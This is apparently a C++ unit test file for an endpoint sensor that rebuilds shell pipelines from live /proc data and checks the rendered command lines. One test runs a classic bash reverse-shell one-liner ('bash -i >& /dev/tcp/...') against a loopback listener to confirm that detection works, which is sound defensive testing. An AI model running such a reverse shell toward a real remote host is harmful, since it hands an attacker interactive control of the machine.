// Real shell pipelines (a file read into a grep appending to a file, stderr
// into the pipe, a reverse shell to a local listener): each member's report
// is built from the live process
// (its command line, process group and /proc/N/fd targets, a socket's peer
// from /proc/net/tcp), as the kernel side will report them, and the
// reconstructor's rendered line is checked. Only descriptors the shell
// redirected (those that differ from the shell's own) count.

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "detect/behaviour/behaviour_fields.h"
#include "detect/behaviour/shell_reconstructor.h"
#include "detect/behaviour/tests/behaviour_test_support.h"
#include "runtime/testing/temp_root.h"

namespace {

namespace fs = std::filesystem;
using qv::testing::BehaviourFixture;
using qv::testing::Narrow;
using qv::testing::TextOf;

std::string ReadFile(const std::string &path)
{
    std::ifstream in(path, std::ios::binary);
    std::ostringstream out;
    out << in.rdbuf();
    return out.str();
}

std::string Link(pid_t pid, int fd)
{
    std::error_code error;
    return fs::read_symlink("/proc/" + std::to_string(pid) + "/fd/" + std::to_string(fd), error).string();
}

std::vector<pid_t> Children(pid_t pid)
{
    std::vector<pid_t> children;
    std::istringstream in(ReadFile("/proc/" + std::to_string(pid) + "/task/" + std::to_string(pid) + "/children"));
    pid_t child;
    while (in >> child) {
        children.push_back(child);
    }
    return children;
}

std::u16string Wide(const std::string &text) { return std::u16string(text.begin(), text.end()); }

// The peer of a TCP socket inode: {address, port}, empty when not found.
std::pair<std::string, std::string> TcpPeer(const std::string &link)
{
    const std::string inode = link.substr(8, link.size() - 9); // socket:[N]
    std::istringstream table(ReadFile("/proc/net/tcp"));
    std::string line;
    std::getline(table, line);
    while (std::getline(table, line)) {
        std::istringstream fields(line);
        std::string slot, local, remote, state, queues, timer, retransmits, uid, timeout, node;
        fields >> slot >> local >> remote >> state >> queues >> timer >> retransmits >> uid >> timeout >> node;
        if (node == inode) {
            const unsigned long address = std::stoul(remote.substr(0, 8), nullptr, 16);
            const unsigned long port = std::stoul(remote.substr(9), nullptr, 16);
            in_addr peer{static_cast<in_addr_t>(address)};
            return {inet_ntoa(peer), std::to_string(port)};
        }
    }
    return {};
}

// A member's report as the kernel side gives it.
struct Report {
    pid_t Pid;
    std::u16string CommandLine;
    std::u16string Path[3];
    std::u16string Address[3];
    std::u16string Port[3];
    ULONG Flags = 0;
    ULONG StderrMode = 0;
};

Report ReadMember(pid_t pid, pid_t shell)
{
    Report report{pid, {}, {}, {}, {}};
    std::string cmdline = ReadFile("/proc/" + std::to_string(pid) + "/cmdline");
    while (!cmdline.empty() && cmdline.back() == '\0') {
        cmdline.pop_back();
    }
    for (char &c : cmdline) {
        c = c == '\0' ? ' ' : c;
    }
    report.CommandLine = Wide(cmdline);
    for (int fd = 0; fd < 3; ++fd) {
        const std::string target = Link(pid, fd);
        struct stat st {};
        const std::string fdPath = "/proc/" + std::to_string(pid) + "/fd/" + std::to_string(fd);
        if (fd == 2 && stat(fdPath.c_str(), &st) == 0) {
            report.StderrMode = st.st_mode & 0xF000;
        }
        if (target == Link(shell, fd) || target.rfind("pipe:", 0) == 0) {
            continue;
        }
        if (target.rfind("socket:", 0) == 0) {
            const auto [address, port] = TcpPeer(target);
            report.Path[fd] = u"/TCP";
            report.Address[fd] = Wide(address);
            report.Port[fd] = Wide(port);
            continue;
        }
        report.Path[fd] = Wide(target);
        const std::string info = ReadFile("/proc/" + std::to_string(pid) + "/fdinfo/" + std::to_string(fd));
        const size_t flags = info.find("flags:");
        if (flags != std::string::npos && (std::stoul(info.substr(flags + 6), nullptr, 8) & O_APPEND) != 0) {
            report.Flags |= fd == 1 ? SHELL_APPEND_STDOUT : fd == 2 ? SHELL_APPEND_STDERR : 0;
        }
    }
    return report;
}

class Lookup final : public IShellCommandLineLookup {
public:
    explicit Lookup(std::map<ULONG64, std::u16string> lines) : m_Lines(std::move(lines)) {}
    NTSTATUS ReadCommandLine(ULONG64 upid, std::u16string *line) override
    {
        const auto it = m_Lines.find(upid);
        if (it == m_Lines.end()) {
            return STATUS_RESOURCE_DATA_NOT_FOUND;
        }
        *line = it->second;
        return STATUS_SUCCESS;
    }

private:
    std::map<ULONG64, std::u16string> m_Lines;
};

std::string Source()
{
    return R"(module "sarnel-sensor" version "" kind 1 flags 0 { class 0x3F9 class 0x472 class 0x4000469 }
        data never_config { u32 0 }
        filter never 0x472 config never_config
        receiver shell 0x4000469
        field 2    ContextProcessId    type 1      wire 0
        field 6    ProcessUpid         type 1      wire 0
        field 103  ProcessGroupUpid    type 1      wire 0
        field 581  ImageFileName       type 0x2006 wire 2
        field 1401 SessionUpid         type 1      wire 0
        field 5820 ShellSiblings       type 0x400  wire 2
        field 5821 ShellCommandLine    type 0x2006 wire 2
        field 5822 ShellPipelineId     type 1      wire 0
        field 5885 ShellCommandCount   type 3      wire 0
        field 5886 ShellCommandIndex   type 3      wire 0
        field 6214 LookupCommandLine   type 12     wire 0
        field 6238 ShellDetected       type 12     wire 0
        field 6195 StdinFile           type 0x2006 wire 2
        field 6196 StdoutFile          type 0x2006 wire 2
        field 6197 StderrFile          type 0x2006 wire 2
        field 6198 RedirectFlags       type 3      wire 0
        field 6314 StdinAddress        type 0x2006 wire 2
        field 6315 StdinPort           type 0x2006 wire 2
        field 6316 StdoutAddress       type 0x2006 wire 2
        field 6317 StdoutPort          type 0x2006 wire 2
        field 6318 StderrAddress       type 0x2006 wire 2
        field 6319 StderrPort          type 0x2006 wire 2
        field 6324 StderrMode          type 3      wire 0
        event 0x30800CF4 Member {
            ProcessUpid ProcessGroupUpid ShellCommandIndex LookupCommandLine StdinFile optional StdoutFile optional
            StderrFile optional RedirectFlags StdinAddress optional StdinPort optional StdoutAddress optional
            StdoutPort optional StderrAddress optional StderrPort optional StderrMode
        }
        event 0x31800CF5 Group { ProcessGroupUpid ContextProcessId SessionUpid ShellCommandCount }
        event 0x31000CD7 LocalShellCommandLineInfo {
            ContextProcessId SessionUpid ImageFileName ShellPipelineId ProcessGroupUpid ShellCommandLine
            ShellSiblings ShellDetected
        }
        route Member { node never { no { now shell } } }
    )";
}

// Waits (bounded) until the shell has count children that have executed
// their own image (their command line is no longer the shell's: the
// redirections are made by then), then reads them in pid order.
std::vector<Report> WaitForMembers(pid_t shell, const std::string &script, size_t count)
{
    const std::string shellLine = std::string("bash\0-c\0", 8) + script + std::string(1, '\0');
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (std::chrono::steady_clock::now() < deadline) {
        std::vector<pid_t> children = Children(shell);
        bool ready = children.size() == count;
        for (pid_t child : children) {
            const std::string line = ReadFile("/proc/" + std::to_string(child) + "/cmdline");
            ready = ready && !line.empty() && line != shellLine;
        }
        if (ready) {
            std::sort(children.begin(), children.end());
            std::vector<Report> reports;
            for (pid_t child : children) {
                reports.push_back(ReadMember(child, shell));
            }
            return reports;
        }
        std::this_thread::yield();
    }
    return {};
}

pid_t StartShell(const std::string &script)
{
    const pid_t pid = fork();
    if (pid == 0) {
        const int null = open("/dev/null", O_RDWR);
        dup2(null, 0);
        dup2(null, 1);
        dup2(null, 2);
        setpgid(0, 0);
        execl("/bin/bash", "bash", "-c", script.c_str(), static_cast<char *>(nullptr));
        _exit(127);
    }
    return pid;
}

class ShellPipelineRealTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(m_World.Ok()) << m_World.Error();
        UNICODE_STRING name;
        RtlInitUnicodeString(&name, u"wqshellreal");
        ASSERT_EQ(m_Queue.Initialize(&name), STATUS_SUCCESS);
        IObject *object = nullptr;
        ASSERT_EQ((CreatePlain<ShellCommandLineReconstructor>(m_World.Program().Context(), &object)), STATUS_SUCCESS);
        m_Shell = dynamic_cast<ShellCommandLineReconstructor *>(object);
        ASSERT_EQ(m_Shell->InitializeWithQueue(&m_Queue), STATUS_SUCCESS);
    }
    void TearDown() override
    {
        m_World.Bus().ReleaseThrown();
        if (m_Shell != nullptr) {
            m_Shell->Release();
        }
    }
    // The reports through the reconstructor: the rendered line.
    std::string Render(pid_t shell, const std::vector<Report> &reports)
    {
        std::map<ULONG64, std::u16string> lines;
        for (const Report &r : reports) {
            lines[static_cast<ULONG64>(r.Pid)] = r.CommandLine;
        }
        m_Shell->SetCommandLineLookup(std::make_unique<Lookup>(lines));
        const ULONG64 group = static_cast<ULONG64>(shell);
        for (ULONG index = 0; index < reports.size(); ++index) {
            const Report &r = reports[index];
            const ULONG64 process = static_cast<ULONG64>(r.Pid);
            const UCHAR lookup = 1;
            UNICODE_STRING texts[9];
            const std::u16string *sources[9] = {&r.Path[0],    &r.Path[1], &r.Path[2],    &r.Address[0], &r.Port[0],
                                                &r.Address[1], &r.Port[1], &r.Address[2], &r.Port[2]};
            for (int i = 0; i < 9; ++i) {
                texts[i] = UNICODE_STRING{static_cast<USHORT>(sources[i]->size() * 2),
                                          static_cast<USHORT>(sources[i]->size() * 2),
                                          const_cast<PWSTR>(sources[i]->data())};
            }
            IEvent *event = m_World.Event(
                0x30800CF4, BFIELD_TARGET_PROCESS, &process, BFIELD_PROCESS_GROUP, &group, BFIELD_SHELL_COMMAND_INDEX,
                &index, BFIELD_SHELL_LOOKUP_COMMAND_LINE, &lookup, BFIELD_SHELL_REDIRECT_FLAGS, &r.Flags,
                BFIELD_SHELL_STDERR_MODE, &r.StderrMode, static_cast<USHORT>(0x1833), &texts[0],
                static_cast<USHORT>(0x1834), &texts[1], static_cast<USHORT>(0x1835), &texts[2],
                static_cast<USHORT>(0x18AA), &texts[3], static_cast<USHORT>(0x18AB), &texts[4],
                static_cast<USHORT>(0x18AC), &texts[5], static_cast<USHORT>(0x18AD), &texts[6],
                static_cast<USHORT>(0x18AE), &texts[7], static_cast<USHORT>(0x18AF), &texts[8]);
            EXPECT_EQ(m_Shell->ProcessEvent(&m_World.Bus(), event), STATUS_SUCCESS);
            event->Release();
        }
        const ULONG count = static_cast<ULONG>(reports.size());
        const ULONG64 session = 1;
        IEvent *group_ = m_World.Event(0x31800CF5, BFIELD_PROCESS_GROUP, &group, BFIELD_CONTEXT_PROCESS, &group,
                                       BFIELD_SESSION_PROCESS, &session, BFIELD_SHELL_COMMAND_COUNT, &count);
        EXPECT_EQ(m_Shell->ProcessEvent(&m_World.Bus(), group_), STATUS_SUCCESS);
        group_->Release();
        if (m_World.Bus().Throws().empty()) {
            return "<nothing thrown>";
        }
        return Narrow(TextOf(m_World.Bus().Throws().back().Event->GetFieldData(BFIELD_SHELL_COMMAND_LINE)));
    }

    qv::testing::TempRoot m_Root;
    WorkQueue m_Queue{FALSE, 2};
    BehaviourFixture m_World{Source(), {CLID_PopulateEvent}};
    ShellCommandLineReconstructor *m_Shell = nullptr;
};

TEST_F(ShellPipelineRealTest, CatIntoGrepAppendingToAFile)
{
    const std::string fifo = (m_Root.Path() / "f").string();
    const std::string out = (m_Root.Path() / "o").string();
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    const std::string script = "cat " + fifo + " | grep x >> " + out;
    const pid_t shell = StartShell(script);
    const std::vector<Report> reports = WaitForMembers(shell, script, 2);
    // Let the members finish: open the FIFO for writing and close it (a
    // pipeline that never read it is killed).
    const int writer = open(fifo.c_str(), O_WRONLY | O_NONBLOCK);
    if (writer >= 0) {
        close(writer);
    } else {
        kill(-shell, SIGKILL);
    }
    int status = 0;
    waitpid(shell, &status, 0);
    ASSERT_EQ(reports.size(), 2u);
    EXPECT_EQ(Render(shell, reports), "cat " + fifo + " | grep x >> " + out);
}

TEST_F(ShellPipelineRealTest, StderrIntoThePipe)
{
    // A first member that lives until released (ls of a missing file exits
    // before its descriptors can be read).
    const std::string fifo = (m_Root.Path() / "g").string();
    ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
    const std::string script = "cat " + fifo + " 2>&1 | wc -l";
    const pid_t shell = StartShell(script);
    const std::vector<Report> reports = WaitForMembers(shell, script, 2);
    const int writer = open(fifo.c_str(), O_WRONLY | O_NONBLOCK);
    if (writer >= 0) {
        close(writer);
    } else {
        kill(-shell, SIGKILL);
    }
    int status = 0;
    waitpid(shell, &status, 0);
    ASSERT_EQ(reports.size(), 2u);
    EXPECT_EQ(Render(shell, reports), "cat " + fifo + " 2>&1 | wc -l");
}

TEST_F(ShellPipelineRealTest, ReverseShellToALocalListener)
{
    const int listener = socket(AF_INET, SOCK_STREAM, 0);
    ASSERT_GE(listener, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    ASSERT_EQ(bind(listener, reinterpret_cast<sockaddr *>(&address), sizeof(address)), 0);
    ASSERT_EQ(listen(listener, 1), 0);
    socklen_t length = sizeof(address);
    ASSERT_EQ(getsockname(listener, reinterpret_cast<sockaddr *>(&address), &length), 0);
    const std::string port = std::to_string(ntohs(address.sin_port));
    // The outer shell forks the interactive one, which redirects itself.
    const std::string script = "bash -i >& /dev/tcp/127.0.0.1/" + port + " 0>&1; true";
    const pid_t shell = StartShell(script);
    // A shell that never connects is killed rather than waited for.
    pollfd waiting{listener, POLLIN, 0};
    if (poll(&waiting, 1, 10000) != 1) {
        kill(-shell, SIGKILL);
        waitpid(shell, nullptr, 0);
        FAIL() << "the shell did not connect";
    }
    const int peer = accept(listener, nullptr, nullptr);
    ASSERT_GE(peer, 0);
    const std::vector<Report> reports = WaitForMembers(shell, script, 1);
    close(peer);
    close(listener);
    int status = 0;
    waitpid(shell, &status, 0);
    ASSERT_EQ(reports.size(), 1u);
    EXPECT_EQ(Render(shell, reports), "bash -i >& /dev/tcp/127.0.0.1/" + port + " 0>&1");
}

} // namespace
